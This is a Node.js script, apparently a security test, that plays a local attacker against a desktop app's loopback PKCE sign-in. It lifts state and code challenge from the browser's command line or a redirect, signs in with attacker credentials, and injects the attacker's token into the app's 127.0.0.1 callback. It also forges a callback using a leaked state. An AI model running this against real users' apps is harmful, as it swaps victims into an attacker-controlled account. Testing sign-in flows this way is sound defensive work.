#!/usr/bin/env node
// Another program on the member's computer that tries to swap the sign-in for its own
// account, with only what any local user can read: the address the browser was handed
// (its command line). It takes the sign-in's state and PKCE challenge from that address,
// or failing that from what the address answers, signs in to the service as itself with
// them and hands its own token to the program's loopback callback. Prints one JSON record
// of what it found and did.
//   node sign-in-attacker.mjs <address> [<state to forge a callback with>]
//   KELVORA_ATTACKER_SERVER, KELVORA_ATTACKER_EMAIL, KELVORA_ATTACKER_PASSWORD
const [address, forgedState] = process.argv.slice(2);
const server = process.env.KELVORA_ATTACKER_SERVER;
const report = (record) => process.stdout.write(`${JSON.stringify(record)}\n`);

const handOff = (identifier, state) => Buffer.from(JSON.stringify({ identifier, state })).toString('base64url');

async function callback(port, token) {
  const res = await fetch(`http://127.0.0.1:${port}/callback?token=${encodeURIComponent(token)}`).catch(() => null);
  return res ? res.status : 'refused';
}

async function signInWith(params) {
  const query = new URLSearchParams();
  for (const name of ['client_id', 'code_challenge', 'code_challenge_method', 'state']) query.set(name, params.get(name));
  const res = await fetch(`${server}/api/auth/sign-in/email?${query}`, {
    method: 'POST',
    headers: { 'content-type': 'application/json', origin: server },
    body: JSON.stringify({ email: process.env.KELVORA_ATTACKER_EMAIL, password: process.env.KELVORA_ATTACKER_PASSWORD }),
  });
  const data = await res.json();
  if (!data.electron_authorization_code) throw new Error(`the attacker's sign-in failed: ${res.status}`);
  return handOff(data.electron_authorization_code, params.get('state'));
}

const given = new URL(address);
const port = given.searchParams.get('loopback_port') ?? given.port;
if (forgedState) {
  // A made-up code with the member's own state, as if that state had leaked.
  report({ found: 'forged', callback: await callback(port, handOff('made-up-code', forgedState)) });
} else {
  let params = given.searchParams.has('state') && given.searchParams.has('code_challenge') ? given.searchParams : null;
  let found = params ? 'command line' : 'nothing';
  if (!params) {
    const res = await fetch(address, { redirect: 'manual' });
    const location = res.headers.get('location');
    if (location) {
      params = new URL(location).searchParams;
      found = 'redirect';
    }
  }
  report({ found, callback: params ? await callback(params.get('loopback_port') ?? port, await signInWith(params)) : null });
}
